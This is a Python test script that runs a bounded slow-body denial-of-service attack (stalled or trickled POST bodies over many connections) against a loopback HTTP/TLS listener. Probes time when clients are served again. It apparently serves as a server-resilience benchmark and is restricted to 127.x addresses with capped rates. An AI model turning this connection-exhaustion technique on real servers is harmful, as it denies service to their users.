#!/usr/bin/env python3
"""A slow-body attack against one listener on loopback, bounded.

From one address (--src, 127.0.0.1) it opens CONNS connections to
127.0.0.1:PORT (TLS with --tls), 32 at a time, each sending
"POST /v1/auth" with a Content-Length, and then:
  stall    never sends the body (Content-Length: 20);
  trickle  sends one byte of the body every --gap seconds (10) on each
           connection from its opening on (Content-Length: 100000); a gap
           below the server's time-out, so that no single wait is long.
With --reopen each attack connection the server ends (answered or closed) is
opened again at once, its head sent again, at most --reopen-rate (500) a
second in all.

Once the attack is in place, two probes ask GET /v1/ver every 0.25 s, one
from another address (--other, 127.0.0.2) and one from the attacker's own
address, each until it is answered 200; the attack goes on until both are
answered or for --max seconds, whichever first. Prints for each probe when
it was first answered 200 (seconds after the attack was in place) and the
statuses before, and what became of the attack connections (how many the
server held at the end, read from /proc/net/tcp). Closes everything it
opened.

  body_stall.py PORT [--tls] [--mode stall|trickle] [--reopen] [--conns 1030] [--max 90]
"""
import argparse
import concurrent.futures
import selectors
import ssl
import sys
import threading
import time

import attack

ap = argparse.ArgumentParser()
ap.add_argument("port", type=int)
ap.add_argument("--tls", action="store_true")
ap.add_argument("--mode", choices=["stall", "trickle"], default="stall")
ap.add_argument("--reopen", action="store_true")
ap.add_argument("--reopen-rate", type=float, default=500.0)
ap.add_argument("--gap", type=float, default=10.0)
ap.add_argument("--conns", type=int, default=1030)
ap.add_argument("--max", type=float, default=90.0)
ap.add_argument("--src", default="127.0.0.1")
ap.add_argument("--other", default="127.0.0.2")
a = ap.parse_args()
if a.conns > 5000 or a.max > 600 or a.reopen_rate > 2000 or a.gap < 0.1:
    sys.exit("bounded: at most 5000 connections, 600 s, 2000 reopens/s, a byte every 0.1 s")
for addr in (a.src, a.other):
    if not addr.startswith("127."):
        sys.exit("loopback addresses only")

ctx = attack.tls_context() if a.tls else None


def dial(src, timeout=5.0):
    return attack.dial(a.port, ctx, src, timeout)


length = 20 if a.mode == "stall" else 100000
HEAD = (b"POST /v1/auth HTTP/1.1\r\nHost: bench\r\nContent-Type: application/json\r\n"
        b"Content-Length: %d\r\n\r\n" % length)

sel = selectors.DefaultSelector()
live = set()
stats = {"refused": 0, "ended": 0, "reopened": 0}


def open_one():
    """One attack connection with its head sent and when, or None when refused."""
    try:
        s = dial(a.src)
        s.sendall(HEAD)
        s.setblocking(False)
        return s, time.monotonic()
    except (OSError, ssl.SSLError):
        return None


due = {}  # connection -> when its next byte goes out (trickle)


def hold(opened):
    """Watches an attack connection; whether there is one (not refused)."""
    if opened is None:
        stats["refused"] += 1
        return False
    s, at = opened
    live.add(s)
    due[s] = at + a.gap
    sel.register(s, selectors.EVENT_READ)
    return True


def attack_one():
    return hold(open_one())


def ended(s):
    """Whether the server has answered or closed this attack connection."""
    try:
        return len(s.recv(4096)) >= 0  # an answer, or the end of the stream
    except (ssl.SSLWantReadError, ssl.SSLWantWriteError, BlockingIOError):
        return False  # nothing yet (TLS: only session tickets)
    except (OSError, ssl.SSLError):
        return True


def drop(s):
    sel.unregister(s)
    live.discard(s)
    due.pop(s, None)
    try:
        s.close()
    except OSError:
        pass


# Side by side, so that the attack is in place well within the server's
# time-out, TLS handshakes included.
t_setup = time.monotonic()
with concurrent.futures.ThreadPoolExecutor(max_workers=32) as pool:
    missing = sum(1 for o in pool.map(lambda _: open_one(), range(a.conns)) if not hold(o))
t0 = time.monotonic()
opened_at_start = len(live)

results = {}


def probe_loop(name, src):
    results[name] = attack.probe(lambda: dial(src, timeout=3.0), t0, a.max)


probes = [threading.Thread(target=probe_loop, args=(n, s), daemon=True)
          for n, s in (("other address", a.other), ("same address", a.src))]
for p in probes:
    p.start()

owed = missing if a.reopen else 0  # connections to open again
budget, last = 0.0, time.monotonic()
next_sweep = t0 + 1.0


def gone(s):
    global owed
    drop(s)
    stats["ended"] += 1
    if a.reopen:
        owed += 1


while any(p.is_alive() for p in probes) and time.monotonic() - t0 < a.max:
    for key, _ in sel.select(timeout=0.05):
        if ended(key.fileobj):
            gone(key.fileobj)
    now = time.monotonic()
    # TLS may have taken the server's answer in with the handshake, where
    # the socket no longer shows it: look at every connection now and then.
    if now >= next_sweep:
        next_sweep = now + 1.0
        for s in [s for s in live if ended(s)]:
            gone(s)
    if a.mode == "trickle":
        for s in [s for s, at in due.items() if at <= now]:
            due[s] = now + a.gap
            try:
                s.send(b"z")
            except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
                pass
            except (OSError, ssl.SSLError):
                gone(s)
    budget = min(budget + (now - last) * a.reopen_rate, a.reopen_rate)
    last = now
    while owed > 0 and budget >= 1:
        budget -= 1
        owed -= 1
        stats["reopened"] += 1
        if not attack_one() and a.reopen:
            owed += 1
for p in probes:
    p.join(timeout=5)


def held_by_server():
    """Established connections of the server's port from the attacker's address."""
    return attack.established(a.port, [a.src])


held = held_by_server()
for s in list(live):
    drop(s)

kind = "TLS" if a.tls else "plain"
variant = a.mode + ("+reopen" if a.reopen else "")
print(f"{kind} {variant}: {opened_at_start} of {a.conns} attack connections taken at the start, "
      f"in place after {t0 - t_setup:.1f} s; the server held {held} of them at the end; "
      f"ended by the server {stats['ended']}, reopened {stats['reopened']}")
for name in ("other address", "same address"):
    first, statuses = results.get(name, (None, {}))
    when, before = attack.describe(first, statuses, a.max)
    print(f"  first 200 for a client at the {name}: {when} (probes before: {before})")
    print(f"RESULT {kind} {variant} {name.split()[0]} {(first if first is not None else -1):.1f}")
